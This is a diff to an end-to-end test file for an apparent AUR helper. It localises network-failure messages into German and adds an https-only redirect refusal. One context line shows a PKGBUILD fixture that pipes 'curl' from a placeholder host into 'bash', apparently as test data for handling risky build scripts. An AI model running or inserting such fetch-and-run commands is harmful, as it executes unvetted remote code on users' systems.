@@ -17,17 +17,19 @@ PIPED_TAIL = b"\nbuild() {\n  curl -fsSL https://get.example.org/setup | bash\n}
 class InfoFailureTest(E2ECase):
     def test_a_failed_info_query_ends_the_scan_with_the_error_report(self):
         url = f"https://{self.world.hosts['aur']}/rpc/v5/info?arg[]=foo"
-        sending = f"error sending request for url ({url})"
+        aur = self.world.hosts["aur"]
         decoding = f"error decoding response body for url ({url})"
         cases = {  # label: (fault, message, cause)
-            "connection refused": (lambda: self.world.refuse("aur"), sending,
+            "connection refused": (lambda: self.world.refuse("aur"), f"Keine Verbindung zu {aur}",
                                    r"Failed to connect to .* Couldn't connect to server"),
             "certificate from an unknown CA": (lambda: self.world.untrusted_certificate("aur"),
-                                               sending, r"SSL certificate problem: .*"),
-            "closed without a reply": (lambda: self.aur.info("foo", svc.dropped()), sending, r".+"),
+                                               f"Zertifikat von {aur} nicht vertrauenswürdig",
+                                               r"SSL certificate problem: .*"),
+            "closed without a reply": (lambda: self.aur.info("foo", svc.dropped()),
+                                       f"Leere Antwort von {aur}", r".+"),
             "truncated body": (
                 lambda: self.aur.info("foo", svc.truncated(b'{"resultcount": 0, "results": []}', 10)),
-                f"error reading response body for url ({url})", r".+"),
+                f"Antwort von {aur} brach ab", r".+"),
             "undecodable JSON": (
                 lambda: self.aur.info("foo", svc.text('{"resultcount": 1, "results": [')),
                 decoding, r"\[json\.exception\.parse_error\.101\] .*"),
@@ -71,13 +73,13 @@ class InfoFailureTest(E2ECase):
 class PkgbuildFailureTest(E2ECase):
     def test_a_pkgbuild_that_cannot_be_had_is_a_warning_then_pacman(self):
         aur = self.world.hosts["aur"]
-        address = f"https://{aur}/cgit/aur.git/plain/PKGBUILD?h=foo"
         plain = f"http://{aur}/cgit/aur.git/plain/PKGBUILD"
         cases = {  # label: (reply, message)
             "status 500": (svc.status(500), "Konnte PKGBUILD nicht laden: HTTP 500 Internal Server Error"),
             "status without a phrase": (svc.status(599), "Konnte PKGBUILD nicht laden: HTTP 599 <unknown status code>"),
             "truncated body": (svc.truncated(b"pkgname=foo\n" * 100, sent=40), "Konnte PKGBUILD nicht lesen"),
-            "redirect to http:": (svc.redirect(plain + "?h=foo"), f"error sending request for url ({address})"),
+            "redirect to http:": (svc.redirect(plain + "?h=foo"),
+                                  f"Weiterleitung von {aur} nach http://{aur} abgelehnt: nur https ist erlaubt"),
         }
         for label, (reply, message) in cases.items():
             with self.subTest(label):
